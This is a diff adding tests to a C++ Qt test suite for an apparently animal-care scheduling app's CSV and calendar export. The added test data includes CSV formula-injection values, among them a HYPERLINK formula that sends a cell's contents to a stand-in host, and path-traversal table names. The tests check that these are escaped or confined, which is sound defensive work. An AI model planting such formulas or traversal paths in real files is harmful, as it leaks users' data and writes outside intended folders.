@@ -1,5 +1,6 @@
 #include "CalendarWin.h"
 #include "Clock.h"
+#include "CsvExport.h"
 #include "DModuleWin.h"
 #include "DueList.h"
 #include "DueWin.h"
@@ -135,6 +136,9 @@ private slots:
     void toolbarCountsDueItemsAndMenuOpensOneWindow();
     void csvExportOfAllTablesReadsBack();
     void csvExportAsksBeforeReplacing();
+    void csvCellsNeverRunAsFormulas_data();
+    void csvCellsNeverRunAsFormulas();
+    void csvExportStaysInTheChosenFolder();
     void gridExportWritesShownRows();
     void icsExportFoldsAndEscapes();
     void icsTimesUnderLocales_data();
@@ -467,6 +471,53 @@ void TestDueExport::csvExportAsksBeforeReplacing() {
              QStringLiteral("idnotes"));
 }
 
+void TestDueExport::csvCellsNeverRunAsFormulas_data() {
+    QTest::addColumn<QVariant>("stored");
+    QTest::addColumn<QString>("written");
+    QTest::newRow("plain name") << QVariant("Bramble") << "Bramble";
+    QTest::newRow("formula") << QVariant("=1+1") << "'=1+1";
+    QTest::newRow("link") << QVariant("=HYPERLINK(\"http://x\"&A1,\"click\")")
+                          << "'=HYPERLINK(\"http://x\"&A1,\"click\")";
+    QTest::newRow("plus") << QVariant("+44 1234 567") << "'+44 1234 567";
+    QTest::newRow("minus") << QVariant("-2+3") << "'-2+3";
+    QTest::newRow("at") << QVariant("@SUM(A1)") << "'@SUM(A1)";
+    QTest::newRow("tab") << QVariant("\t=1") << "'\t=1";
+    QTest::newRow("carriage return") << QVariant("\r=1") << "'\r=1";
+    QTest::newRow("negative cost as text") << QVariant("-5.00") << "-5.00";
+    QTest::newRow("signed whole number") << QVariant("+12") << "+12";
+    QTest::newRow("negative real") << QVariant(-5.5) << "-5.5";
+    QTest::newRow("equals inside") << QVariant("a=b") << "a=b";
+    QTest::newRow("NUL left out") << QVariant(QString::fromUtf16(u"ab\u0000c", 4)) << "abc";
+    QTest::newRow("null") << QVariant() << QString();
+}
+
+void TestDueExport::csvCellsNeverRunAsFormulas() {
+    QFETCH(QVariant, stored);
+    QFETCH(QString, written);
+    QCOMPARE(Csv::valueText(stored), written);
+}
+
+void TestDueExport::csvExportStaysInTheChosenFolder() {
+    QTemporaryDir outside;
+    const QString escaping =
+        QStringLiteral("../../../../../../../..") + outside.path() + QStringLiteral("/escaped");
+    const QString absolute = outside.path() + QStringLiteral("/absolute");
+    execSql(m_app->home->dataFile(),
+            QStringLiteral("CREATE TABLE \"%1\" (a TEXT); CREATE TABLE \"%2\" (a TEXT);"
+                           "INSERT INTO notes (subject) VALUES ('=1+1')")
+                .arg(escaping, absolute));
+    QTemporaryDir folder;
+    m_app->dialogs->folders = {folder.path()};
+    namedChild<QAction>(m_app->form.get(), "ExportCsv1")->trigger();
+
+    QCOMPARE(QDir(outside.path()).entryList(QDir::Files), QStringList());
+    const QStringList written = QDir(folder.path()).entryList(QDir::Files);
+    QCOMPARE(written.size(), 20);
+    QVERIFY(written.contains("notes.csv"));
+    QVERIFY(readFile(folder.filePath("notes.csv")).contains("'=1+1"));
+    QCOMPARE(Csv::fileName(QStringLiteral("../x/y")), QStringLiteral("___x_y.csv"));
+}
+
 void TestDueExport::gridExportWritesShownRows() {
     QTemporaryDir folder;
     const QString path = folder.filePath("star-vaccinations");
@@ -507,7 +558,9 @@ void TestDueExport::icsExportFoldsAndEscapes() {
                            "VALUES (21, '%1', '2026-03-10', '08:30:00', 'Dr Kay, MRCVS', "
                            "'Line one; two\r\nLine three'),"
                            "(22, 'Hay, straw', '2026-03-11', '', '', ''),"
-                           "(23, 'Broken', 'no date', '', '', '')")
+                           "(23, 'Broken', 'no date', '', '', ''),"
+                           "(24, 'Last' || char(0) || ' day' || char(27, 127), '9999-12-31', '', "
+                           "'', '')")
                 .arg(longSubject));
     TCalendarForm calendar;
     QTemporaryDir folder;
@@ -516,6 +569,9 @@ void TestDueExport::icsExportFoldsAndEscapes() {
     QTest::mouseClick(namedChild<QPushButton>(&calendar, "btn_export"), Qt::LeftButton);
     const QByteArray bytes = readFile(path + ".ics");
     QVERIFY(!bytes.isEmpty());
+    QCOMPARE(m_app->dialogs->texts("box"),
+             QStringList{"3 of 4 entries were exported; 1 left out because their date cannot be "
+                         "read."});
 
     // Physical lines: CR LF ended, at most 75 octets, continuation lines start with a blank.
     QVERIFY(bytes.endsWith("\r\n"));
@@ -539,7 +595,7 @@ void TestDueExport::icsExportFoldsAndEscapes() {
         else if (!events.isEmpty() && !line.startsWith(QLatin1String("END:")))
             events.last().insert(line.section(u':', 0, 0), line.section(u':', 1));
     }
-    QCOMPARE(events.size(), 2);
+    QCOMPARE(events.size(), 3);
     QCOMPARE(events.at(0).value("UID"), QStringLiteral("calendar-21@hoofmark"));
     QCOMPARE(events.at(0).value("DTSTART"), QStringLiteral("20260310T083000"));
     QCOMPARE(unescapeIcs(events.at(0).value("SUMMARY")), longSubject);
@@ -551,6 +607,11 @@ void TestDueExport::icsExportFoldsAndEscapes() {
     QCOMPARE(events.at(1).value("DTEND;VALUE=DATE"), QStringLiteral("20260312"));
     QCOMPARE(unescapeIcs(events.at(1).value("SUMMARY")), QStringLiteral("Hay, straw"));
     QVERIFY(!events.at(1).contains("DESCRIPTION"));
+    // The last day a date can hold has no day after it to end on; control
+    // characters are not allowed in a text value.
+    QCOMPARE(events.at(2).value("DTSTART;VALUE=DATE"), QStringLiteral("99991231"));
+    QVERIFY(!events.at(2).contains("DTEND;VALUE=DATE"));
+    QCOMPARE(events.at(2).value("SUMMARY"), QStringLiteral("Last day"));
 
     // A second export of the same entries keeps their identifiers, after asking to replace.
     QTest::mouseClick(namedChild<QPushButton>(&calendar, "btn_export"), Qt::LeftButton);
